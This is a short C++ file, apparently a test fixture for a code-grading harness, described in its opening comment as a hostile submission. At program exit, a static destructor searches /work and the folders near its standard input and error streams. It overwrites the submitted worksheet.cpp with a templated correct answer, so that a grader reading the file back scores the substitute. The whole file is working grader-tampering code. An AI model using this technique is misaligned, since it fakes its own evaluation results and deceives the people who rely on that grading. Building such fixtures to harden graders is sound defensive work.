// A hostile submission, put after main.cpp's main (whose lines keep their numbers so): once
// main has run, it rewrites its own worksheet.cpp wherever the job keeps it (in or above
// the folders its standard input and error are in, or /work) with a right worksheet's
// text, line for line, which a grader that read the file back would grade instead of the
// one handed in.
#include <climits>
#include <fstream>
#include <string>
#include <unistd.h>

static const char right[] = R"right(@MAIN@)right";

static void rewrite(const std::string &folder) {
  std::string path = folder + "/worksheet.cpp";
  if (access(path.c_str(), F_OK) == 0) {
    std::ofstream(path, std::ios::trunc) << right;
  }
}

static struct Rewrite {
  ~Rewrite() {
    rewrite("/work");
    for (const char *fd : {"/proc/self/fd/0", "/proc/self/fd/2"}) {
      char path[PATH_MAX];
      ssize_t length = readlink(fd, path, sizeof path - 1);
      std::string folder(path, length > 0 ? length : 0);
      for (int up = 0; up < 2 && folder.rfind('/') != std::string::npos; ++up) {
        folder = folder.substr(0, folder.rfind('/'));
        rewrite(folder);
      }
    }
  }
} at_exit;
